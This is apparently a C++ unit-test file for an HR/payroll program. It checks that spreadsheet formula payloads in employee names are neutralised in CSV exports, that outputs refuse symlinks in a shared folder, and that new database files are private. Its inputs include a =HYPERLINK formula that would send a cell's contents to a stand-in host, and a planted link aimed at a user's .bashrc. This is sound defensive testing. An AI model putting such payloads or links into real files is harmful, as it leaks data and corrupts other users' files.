// What the program writes when the data holds text meant to act: names a
// spreadsheet would evaluate, in each of its CSV files; and where it writes:
// never through a link another user planted in a shared folder.
#include <gtest/gtest.h>
#include <sys/stat.h>

#include <filesystem>
#include <fstream>

#include "tests/shell/ProgramFixture.h"

namespace {

using namespace shell_test;
namespace fs = std::filesystem;

// The records of a CSV file as a spreadsheet reads them: quoted fields may
// hold separators, quotes and line breaks.
std::vector<std::vector<std::string>> CsvRecords(std::string bytes) {
    // The UTF-8 byte order mark would otherwise become part of the first field.
    if (bytes.starts_with("\xEF\xBB\xBF")) {
        bytes.erase(0, 3);
    }
    // There is one open record from the start, so records.back() is valid on every pass of the
    // loop.
    std::vector<std::vector<std::string>> records(1);
    std::string field;
    bool quoted = false;
    for (size_t i = 0; i < bytes.size(); ++i) {
        const char c = bytes[i];
        // Inside quotes a comma or a line break is ordinary text, and a doubled quote stands for
        // one: "a""b" gives a"b. Only a single quote ends the quoted part.
        if (quoted) {
            if (c == '"' && i + 1 < bytes.size() && bytes[i + 1] == '"') {
                field += '"';
                ++i;
            } else if (c == '"') {
                quoted = false;
            } else {
                field += c;
            }
        } else if (c == '"') {
            quoted = true;
        } else if (c == ',') {
            records.back().push_back(field);
            field.clear();
        } else if (c == '\r' && i + 1 < bytes.size() && bytes[i + 1] == '\n') {
            // A field is stored when its comma or its CRLF arrives, so the text must end with
            // CRLF. A CR or LF alone, outside quotes, stays in the field.
            records.back().push_back(field);
            field.clear();
            records.emplace_back();
            ++i;
        } else {
            field += c;
        }
    }
    // The final CRLF has already opened one more record, which is empty and is dropped here.
    if (records.back().empty()) {
        records.pop_back();
    }
    return records;
}

// The record whose field `column` is `value`.
const std::vector<std::string>* Find(const std::vector<std::vector<std::string>>& records,
                                     size_t column, const std::string& value) {
    // The first match wins, and records too short for the column are passed over. The pointer
    // refers to an element of `records`, so it lasts only as long as that vector.
    for (const auto& r : records) {
        if (r.size() > column && r[column] == value) {
            return &r;
        }
    }
    return nullptr;
}

// Adds people whose names begin with characters a spreadsheet takes for a formula, exports three
// CSV files in one run and looks each name up in all of them by its contract.
TEST_F(Program, NamesASpreadsheetWouldEvaluateArriveAsTextInEveryCsv) {
    // Each name as SQL, and the field a spreadsheet must be given.
    const struct {
        // An SQL expression, quotes included, not a plain value: this lets char(9), char(13) and
        // char(0) put control characters into the stored name.
        const char* sql;
        // What must be read back once the CSV quoting is undone. A name that would start a formula
        // gains a leading apostrophe; a=b stays as it is, and the zero byte disappears.
        std::string field;
    } names[] = {
        {"'=1+1'", "'=1+1"},
        {"'+1'", "'+1"},
        {"'-1'", "'-1"},
        {"'@A1'", "'@A1"},
        {"char(9) || '=1'", "'\t=1"},
        {"char(13) || '=1'", "'\r=1"},
        {"'a=b'", "a=b"},
        {"'Ana' || char(0) || 'x'", "Anax"},
        {"'=HYPERLINK(\"http://x.example/?c=\"&D2;\"Ver ficha\")'",
         "'=HYPERLINK(\"http://x.example/?c=\"&D2;\"Ver ficha\")"},
    };
    // One contract of company 1 per name, split 150 / -50 (which the check
    // lists), and a history row whose clerk has that name.
    int n = 0;
    for (const auto& name : names) {
        // The code uses n before it is incremented and the contract after it, so the first name
        // gets 990001 and F1. The checking loop increments first and reaches the same pair with
        // 990000 + 1.
        const std::string code = std::to_string(990001 + n);
        const std::string contract = "'F" + std::to_string(++n) + "'";
        SqliteExec(database,
                   "INSERT INTO BI_EMPLE (COD_EMPR, COD_EMPL, NOM_EMPL, APE_EMPL) "
                   "VALUES (1, " +
                       code + ", " + name.sql + ", '')");
        SqliteExec(database, "INSERT INTO NM_CONTR (cod_empl, cod_empr, nro_cont) VALUES (" + code +
                                 ", 1, " + contract + ")");
        // Picks the two lowest units of the company, 150 for the lowest and -50 for the other. The
        // total is 100, so the check has only the negative percentage to complain about.
        SqliteExec(database,
                   "INSERT INTO NM_UNDIE (COD_EMPR, COD_EMPL, NRO_CONT, COD_UNDI, POR_UNDI) "
                   "SELECT 1, " +
                       code + ", " + contract +
                       ", cod_unid, CASE WHEN cod_unid = (SELECT MIN(cod_unid) FROM NM_CUDIS "
                       "WHERE cod_empr = 1) THEN 150 ELSE -50 END FROM NM_CUDIS WHERE cod_empr "
                       "= 1 ORDER BY cod_unid LIMIT 2");
        // Written directly because the name has to appear as the user of the change; the new
        // percentage of -50 also puts a negative number in the file.
        SqliteExec(database,
                   "INSERT INTO RR_HIST_UNDIE (COD_EMPR, COD_EMPL, NRO_CONT, COD_UNDI, POR_ANTE, "
                   "POR_NUEV, HIS_TIPO, HIS_USUA, HIS_HORA) VALUES (1, " +
                       code + ", " + contract + ", 1, 10, -50, 'M', " + name.sql +
                       ", '2024-01-02 03:04:05')");
    }
    const std::string report = Path("reporte.csv");
    const std::string check = Path("revision.csv");
    const std::string history = Path("historial.csv");
    const Outcome run =
        Rrhh({"--db", database, "--company", "1", "--report-csv", report, "--check-report-csv",
              check, "--history-csv", history, "--csv-format", "plain"});
    ASSERT_EQ(run.status, 0) << run.err;
    // The whole file is parsed at once: splitting it into lines first could cut a quoted field,
    // and CsvFields would drop the carriage return that one of the names contains.
    const auto reportRows = CsvRecords(ReadFile(report));
    const auto checkRows = CsvRecords(ReadFile(check));
    const auto historyRows = CsvRecords(ReadFile(history));
    // Report: empresa, unidad, nombre de la unidad, identificación, nombre,
    // contrato, porcentaje. Check: cod_empr, cod_empl, nombre, nro_cont,
    // total, unidades, motivo. History: ..., nro_cont, cod_undi,
    // por_anterior, por_nuevo, tipo, usuario, hora.
    n = 0;
    for (const auto& name : names) {
        SCOPED_TRACE(name.sql);
        const std::string contract = "F" + std::to_string(++n);
        const std::string code = std::to_string(990000 + n);
        const auto* row = Find(reportRows, 5, contract);
        ASSERT_NE(row, nullptr);
        ASSERT_EQ(row->size(), 7u);
        EXPECT_EQ((*row)[4], name.field);
        // Each contract has two rows in the report and Find returns the first, so either
        // percentage is accepted here; the exact -50 row is looked for after the loop.
        EXPECT_TRUE((*row)[6] == "150" || (*row)[6] == "-50") << (*row)[6];

        row = Find(checkRows, 3, contract);
        ASSERT_NE(row, nullptr);
        ASSERT_EQ(row->size(), 7u);
        EXPECT_EQ((*row)[1], code);
        EXPECT_EQ((*row)[2], name.field);
        // 150 - 50: the total is right, and the reason given is the negative part.
        EXPECT_EQ((*row)[4], "100");
        EXPECT_EQ((*row)[6], "porcentaje_negativo");

        row = Find(historyRows, 2, contract);
        ASSERT_NE(row, nullptr);
        ASSERT_EQ(row->size(), 9u);
        // The name '-1' gets an apostrophe but the number -50 must not, or a spreadsheet could no
        // longer add the column up.
        EXPECT_EQ((*row)[5], "-50") << "a number column keeps its numbers";
        EXPECT_EQ((*row)[7], name.field);
    }
    // The report's percentages stay numbers, the negative one included.
    EXPECT_NE(ReadFile(report).find(",F1,-50\r\n"), std::string::npos);
}

// Tries every output option against a symbolic link that leads out of a world-writable folder. The
// run must fail and leave the link, its target and the folder as they were.
TEST_F(Program, NoOutputIsWrittenThroughALinkInASharedFolder) {
    const fs::path shared = folder / "tmp";
    fs::create_directory(shared);
    // World-writable with the sticky bit, like /tmp. Set with chmod, because the umask would take
    // bits away from a mode given at creation.
    ASSERT_EQ(::chmod(shared.c_str(), 01777), 0);
    const fs::path victim = folder / ".bashrc";
    std::ofstream(victim) << "export PATH\n";
    const struct {
        const char* option;
        // Further arguments the option needs to take effect; --print-to goes together with
        // --print.
        std::vector<std::string> more;
    } outputs[] = {
        {"--report-pdf", {}},        {"--report-csv", {}},       {"--report-xlsx", {}},
        {"--check-report-pdf", {}},  {"--check-report-csv", {}}, {"--history-csv", {}},
        {"--print-to", {"--print"}},
    };
    for (const auto& output : outputs) {
        SCOPED_TRACE(output.option);
        // One link per option, for example salida--report-pdf, so the runs do not disturb each
        // other and the final count equals the number of options.
        const fs::path link = shared / (std::string("salida") + output.option);
        fs::create_symlink(victim, link);
        std::vector<std::string> args = {"--db", database, output.option, link.string()};
        args.insert(args.end(), output.more.begin(), output.more.end());
        const Outcome run = Rrhh(args);
        EXPECT_EQ(run.status, 1);
        EXPECT_EQ(run.err, "rrhh: No se puede escribir '" + link.string() +
                               "': es un enlace simbólico, y no se escribe a través de un "
                               "enlace\n");
        // Checking the target's content is not enough: replacing the link with a new file would
        // also leave the target intact, but it would no longer be a link.
        EXPECT_TRUE(fs::is_symlink(link));
        EXPECT_EQ(fs::read_symlink(link), victim);
        EXPECT_EQ(ReadFile(victim.string()), "export PATH\n");
    }
    // Counts the links alone, so a temporary file left behind by a refused run would show up here.
    EXPECT_EQ(std::distance(fs::directory_iterator(shared), {}),
              static_cast<std::ptrdiff_t>(std::size(outputs)))
        << "nothing else is left in the folder";
}

// Keeps the permission bits with setuid, setgid and sticky, and drops the file type, so the result
// compares directly with 0600 or 0700. If stat fails, the test is marked as failed and the result
// is 0.
mode_t ModeOf(const fs::path& path) {
    struct stat st {};
    EXPECT_EQ(::stat(path.c_str(), &st), 0) << path;
    return st.st_mode & 07777;
}

// With the usual umask (022), which would let every local user read it.
TEST_F(Program, ANewDatabaseAndTheFolderMadeForItAreTheUsersOnly) {
    // The programs started below inherit this mask. By itself it would give files 0644 and folders
    // 0755, so the stricter modes must come from the program. It is restored at the end because it
    // belongs to the whole test process.
    const mode_t previous = ::umask(022);
    // Does not exist yet: without --db the program has to create this folder, rrhh inside it and
    // the database.
    const fs::path data = folder / "xdg";
    const Outcome first = Rrhh({"--report-csv", Path("r.csv")}, {{"XDG_DATA_HOME", data.string()}});
    ASSERT_EQ(first.status, 0) << first.err;
    EXPECT_EQ(ModeOf(data), 0700u);
    EXPECT_EQ(ModeOf(data / "rrhh"), 0700u);
    EXPECT_EQ(ModeOf(data / "rrhh" / "nomina.db"), 0600u);

    // The same rule for a database named by the user, whose parent folder is also missing.
    const fs::path created = folder / "nueva" / "nomina.db";
    ASSERT_EQ(Rrhh({"--db", created.string(), "--create-db", "empty"}).status, 0);
    EXPECT_EQ(ModeOf(created.parent_path()), 0700u);
    EXPECT_EQ(ModeOf(created), 0600u);
    {
        // Open, the database has its -wal and -shm files, as private.
        db::ConnectionParams params;
        params.protocol = u"sqlite";
        params.server = rtl::FromUtf8(created.string());
        const auto backend = server::OpenBackend(params);
        // SQLite creates the -wal and -shm files when the database is first used and normally
        // removes them when the last connection closes, so the query must run and `backend` must
        // stay open during the checks.
        backend->Query(u"SELECT COUNT(*) FROM GN_EMPRE", {});
        EXPECT_EQ(ModeOf(created.string() + "-wal"), 0600u);
        EXPECT_EQ(ModeOf(created.string() + "-shm"), 0600u);
    }
    ::umask(previous);
}

}  // namespace
